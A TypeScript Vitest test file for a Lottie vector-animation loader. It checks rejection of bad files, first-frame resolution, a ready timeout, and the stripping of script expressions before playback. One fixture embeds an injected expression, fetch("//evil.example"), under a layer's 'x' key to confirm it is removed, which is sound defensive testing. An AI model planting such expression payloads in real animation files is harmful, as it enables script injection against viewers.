import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';

/** A stand-in for the player: records its items and lets a test deliver their events. */
const items: { listeners: Map<string, () => void>; destroyed: number; params: { animationData: unknown } }[] = [];
vi.mock('lottie-web/build/player/lottie_worker', () => ({
  default: {
    loadAnimation: (params: { animationData: unknown }) => {
      const item = { listeners: new Map<string, () => void>(), destroyed: 0, params };
      items.push(item);
      return {
        addEventListener: (name: string, fn: () => void) => item.listeners.set(name, fn),
        destroy: () => (item.destroyed += 1),
      };
    },
  },
}));

const { playVectorAnimation } = await import('./vectorAnimation');

const ANIMATION = { v: '5.7.4', fr: 30, ip: 0, op: 45, w: 300, h: 300, layers: [] };
const container = {} as HTMLElement;

function serve(status: number, body: unknown): void {
  vi.stubGlobal('fetch', async () => new Response(JSON.stringify(body), { status }));
}

describe('playing a vector animation file', () => {
  beforeEach(() => {
    items.length = 0;
  });
  afterEach(() => {
    vi.unstubAllGlobals();
    vi.useRealTimers();
  });

  it.each([
    ['a missing file', 404, { error: 'not found' }],
    ['a reply that is not an animation', 200, { code: 1, msg: '', data: null }],
    ['an animation without layers', 200, { ...ANIMATION, layers: undefined }],
  ])('rejects %s without starting the player', async (_name, status, body) => {
    serve(status, body);
    await expect(playVectorAnimation(container, { path: '/a.json', loop: false })).rejects.toThrow();
    expect(items).toHaveLength(0);
  });

  it('resolves once the first frame is on screen and forwards the end', async () => {
    serve(200, ANIMATION);
    const onComplete = vi.fn();
    const playing = playVectorAnimation(container, { path: '/a.json', loop: false, onComplete });
    await vi.waitFor(() => expect(items).toHaveLength(1));
    items[0].listeners.get('DOMLoaded')!();
    const animation = await playing;
    items[0].listeners.get('complete')!();
    expect(onComplete).toHaveBeenCalledOnce();
    animation.destroy();
    expect(items[0].destroyed).toBe(1);
  });

  it('hands the player the file without its expressions (script text under `x`)', async () => {
    const position = { s: true, x: { a: 0, k: 10 }, y: { a: 0, k: 20 } };
    const layer = { ty: 4, ks: { o: { a: 0, k: 100, x: 'fetch("//evil.example")' }, p: position } };
    serve(200, { ...ANIMATION, layers: [layer] });
    void playVectorAnimation(container, { path: '/a.json', loop: true }).catch(() => undefined);
    await vi.waitFor(() => expect(items).toHaveLength(1));
    expect(items[0].params.animationData).toEqual({ ...ANIMATION, layers: [{ ty: 4, ks: { o: { a: 0, k: 100 }, p: position } }] });
  });

  it('fails when nothing is shown in time, and destroys the item only once its first frame arrives', async () => {
    serve(200, ANIMATION);
    vi.useFakeTimers();
    const playing = playVectorAnimation(container, { path: '/a.json', loop: true, readyTimeoutMs: 1000 });
    const outcome = playing.catch((err: Error) => err.message);
    await vi.waitFor(() => expect(items).toHaveLength(1));
    await vi.advanceTimersByTimeAsync(1000);
    expect(await outcome).toMatch(/not shown in time/);
    // The worker build cannot take a destroy before the frame it is still posting.
    expect(items[0].destroyed).toBe(0);
    items[0].listeners.get('DOMLoaded')!();
    expect(items[0].destroyed).toBe(1);
  });
});
